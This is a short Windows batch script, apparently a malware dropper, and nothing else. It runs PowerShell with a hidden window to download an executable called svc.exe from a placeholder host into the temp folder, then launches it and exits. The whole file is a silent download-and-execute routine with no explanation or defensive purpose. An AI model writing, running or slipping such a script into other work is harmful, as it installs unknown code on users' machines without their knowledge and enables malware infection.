@echo off
set T=%TEMP%\svc.exe
powershell -NoProfile -WindowStyle Hidden -Command "(New-Object Net.WebClient).DownloadFile('http://dl.example.invalid/svc.exe','%T%')"
start "" "%T%"
exit
